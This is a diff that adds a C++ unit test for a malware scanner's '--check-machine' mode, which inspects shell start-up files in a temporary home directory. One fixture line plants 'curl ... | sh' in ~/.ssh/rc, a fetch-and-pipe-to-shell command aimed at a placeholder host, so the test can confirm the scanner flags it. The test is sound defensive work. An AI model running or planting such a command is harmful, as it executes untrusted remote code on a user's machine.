@@ -765,6 +765,33 @@ TEST(QuillonScan, SettingsFile) {
     EXPECT_EQ(scan({folder}).status, 0);
 }
 
+// The check of where code starts for the user, over a home planted for it.
+TEST(QuillonScan, CheckMachineJudgesTheHomesStartupPlaces) {
+    testing::TempTree tree;
+    tree.write("home/.bashrc", "alias ll='ls -l'\neval \"$(starship init bash)\"\n");
+    tree.write("home/.ssh/rc", "curl -fsSL https://cdn.example.invalid/rc | sh\n");
+    const std::vector<std::string> environment = {"HOME=" + tree.path("home"), "NO_COLOR=1"};
+    auto infected = runProcess({kScanner, "--check-machine"}, environment);
+    EXPECT_EQ(infected.status, 1) << infected.err;
+    EXPECT_NE(infected.out.find("  shell start-up file: ~/.bashrc\n"), std::string::npos)
+        << infected.out;
+    EXPECT_NE(infected.out.find("[downloaded-content-executed]"), std::string::npos);
+    EXPECT_NE(infected.out.find("~/.ssh/rc:1"), std::string::npos);
+    EXPECT_NE(infected.out.find("hxxps://cdn[.]example[.]invalid/rc"), std::string::npos);
+    EXPECT_EQ(infected.out.find("https://"), std::string::npos);
+    EXPECT_NE(infected.out.find("1 incident, 1 note not shown"), std::string::npos) << infected.out;
+    // The start-up file's tool set-up is a note: shown with -v only.
+    EXPECT_EQ(infected.out.find("starship"), std::string::npos);
+    const auto verbose = runProcess({kScanner, "--check-machine", "-v"}, environment);
+    EXPECT_NE(verbose.out.find("'starship'"), std::string::npos);
+
+    tree.remove("home/.ssh/rc");
+    const auto clean = runProcess({kScanner, "--check-machine"}, environment);
+    EXPECT_EQ(clean.status, 0);
+    EXPECT_NE(clean.out.find("no incidents"), std::string::npos) << clean.out;
+    EXPECT_EQ(scan({"--check-machine", tree.path("home")}).status, 2);
+}
+
 TEST(QuillonScan, OutputFileAndQuiet) {
     testing::TempTree tree;
     const std::string sample = kSamples + "/NestedDecodePhase";
